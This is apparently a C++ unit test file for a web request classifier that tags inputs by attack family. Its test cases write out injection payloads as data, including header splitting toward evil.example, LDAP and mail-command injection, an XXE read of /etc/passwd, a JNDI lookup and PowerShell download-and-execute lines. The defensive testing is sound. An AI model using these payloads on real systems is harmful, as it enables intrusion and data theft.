// Marks of the families no analyzer judges: each family's structure marks a text, and the honest
// texts that share its words or characters carry no mark.
#include <gtest/gtest.h>

#include "application/family_marks.h"

namespace quarn::application {
namespace {

TEST(FamilyMarks, EachFamilyByItsStructure) {
  struct {
    const char* text;
    uint32_t want;
  } cases[] = {
      {"en\r\nSet-Cookie: sessionid=attacker", kMarkHeaderSplit | kMarkSessionID},
      {"/home\nLocation: http://evil.example/", kMarkHeaderSplit},
      {"x\r\nContent-Length: 0\r\n\r\nHTTP/1.1 200 OK", kMarkHeaderSplit},
      {"en%0d%0aLocation: http://evil.example/", kMarkHeaderSplit},  // escaped once more
      {"/home\xe5\x98\x8a\xe5\x98\x8dLocation: //evil.example", kMarkHeaderSplit},
      {"a@example.com%0aMAIL FROM: <x@evil.example>", kMarkMailCommand},
      {"*)(uid=*))(|(uid=*", kMarkLDAP},
      {"admin)(&)", kMarkLDAP},
      {"(&(cn=admin)(userPassword=*))", kMarkLDAP},
      {"victim@example.com\r\nRCPT TO: <boss@example.com>", kMarkMailCommand},
      {"INBOX\r\nA1 LOGOUT", kMarkMailCommand},
      {"require('child_process').exec('id')", kMarkServerJS | kMarkPHP},  // require() is PHP's too
      {R"({"__proto__":{"isAdmin":true}})", kMarkServerJS},
      {R"(<!--#exec cmd="id" -->)", kMarkSSI},
      {R"(<!DOCTYPE r [<!ENTITY x SYSTEM "file:///etc/passwd">]><r>&x;</r>)", kMarkXMLEntity},
      {"+ADw-+ACE-DOCTYPE r+AD4-", kMarkXMLEntity},
      {"& %COMSPEC% /c whoami", kMarkWindowsShell},
      {"| w^h^o^a^m^i", kMarkWindowsShell},
      {"IEX (New-Object Net.WebClient).DownloadString('x')", kMarkWindowsShell},
      {"; Invoke-Expression whoami", kMarkWindowsShell},
      {"& Get-WmiObject Win32_Process", kMarkWindowsShell},
      {"Get-Content C:\\Windows\\win.ini", kMarkWindowsShell},
      {"x\nSet-ExecutionPolicy Unrestricted", kMarkWindowsShell},
      {"pwsh -c Get-Process", kMarkWindowsShell},
      {"C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe", kMarkWindowsShell},
      {"php://filter/convert.base64-encode/resource=index.php", kMarkPHP},
      {"$_SERVER['HTTP_USER_AGENT']", kMarkPHP},
      {"java.lang.Runtime.getRuntime().exec(\"id\")", kMarkJava},
      {"${jndi:ldap://evil.example/a}", kMarkJava},
      {"/login?PHPSESSID=attacker", kMarkSessionID},
      {"document.cookie=\"sessionid=abc\"", kMarkSessionID},
      // honest look-alikes
      {"Please call me back (after 5 pm) at +44 20 7946 0000.", 0},
      {"Dear team,\nTo: all staff\nPlease select a room and list your slots.", 0},
      {"The price is $5 (ex. VAT) & shipping is free!", 0},
      {"Using the runtime of Java 17 in our process, see chapter 3.", 0},
      {"Set the PATH in your profile, then restart the shell.", 0},
      {"50% off everything, 20% off shoes", 0},
      {"select * from the catalogue (men's shoes)", 0},
      // PowerShell and its cmdlets named in a sentence, or a code fence's language
      {"Open PowerShell as administrator and run the installer again.", 0},
      {"Use Get-Content to read the log file and Select-String to search it for errors.", 0},
      {"To install on Windows:\n\n```powershell\nwinget install Quarn.Agent\n```\n", 0},
      {"Ada Lovelace", 0},
      {"/api/products?filters[price][$lte]=26&filters[slug][$eq]=x&sort[0]=title:asc", 0},  // Strapi
      {"#include \"zlib.h\"\n#include <stdio.h>", 0},  // C, not PHP
      {"our %NO_BUILD; my @list = @{$ref}; print \"${name}\";", 0},  // Perl, not entities or PHP
  };
  for (const auto& c : cases) EXPECT_EQ(FamilyMarksOf(c.text), c.want) << c.text;
}

TEST(FamilyMarks, ScannerUserAgents) {
  EXPECT_EQ(UserAgentMarksOf("sqlmap/1.7.2#stable (https://sqlmap.org)"), kMarkScanner);
  EXPECT_EQ(UserAgentMarksOf("Mozilla/5.00 (Nikto/2.1.6) (Evasions:None)"), kMarkScanner);
  EXPECT_EQ(UserAgentMarksOf("Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0"), 0u);
  EXPECT_EQ(UserAgentMarksOf("Opera/9.80 (MTK; Opera Mini/5.1; U; id) Presto/2.8.119"), 0u);
}

// Only the rules of the marked families count for a request the marks brought to the engine.
TEST(FamilyMarks, RulesThatCount) {
  EXPECT_TRUE(RuleCountsForMarks(921130, kMarkHeaderSplit));
  EXPECT_TRUE(RuleCountsForMarks(921200, kMarkLDAP));
  EXPECT_TRUE(RuleCountsForMarks(932120, kMarkWindowsShell));
  EXPECT_TRUE(RuleCountsForMarks(933100, kMarkPHP));
  EXPECT_TRUE(RuleCountsForMarks(934100, kMarkServerJS));
  EXPECT_TRUE(RuleCountsForMarks(943120, kMarkSessionID));
  EXPECT_TRUE(RuleCountsForMarks(944130, kMarkJava));
  EXPECT_TRUE(RuleCountsForMarks(913100, kMarkScanner));
  // the families that block honest prose never count by a mark
  EXPECT_FALSE(RuleCountsForMarks(942290, ~0u));
  EXPECT_FALSE(RuleCountsForMarks(941100, ~0u));
  EXPECT_FALSE(RuleCountsForMarks(920170, ~0u));
  EXPECT_FALSE(RuleCountsForMarks(932100, kMarkPHP));
  EXPECT_FALSE(RuleCountsForMarks(933100, kMarkHeaderSplit));
}

}  // namespace
}  // namespace quarn::application
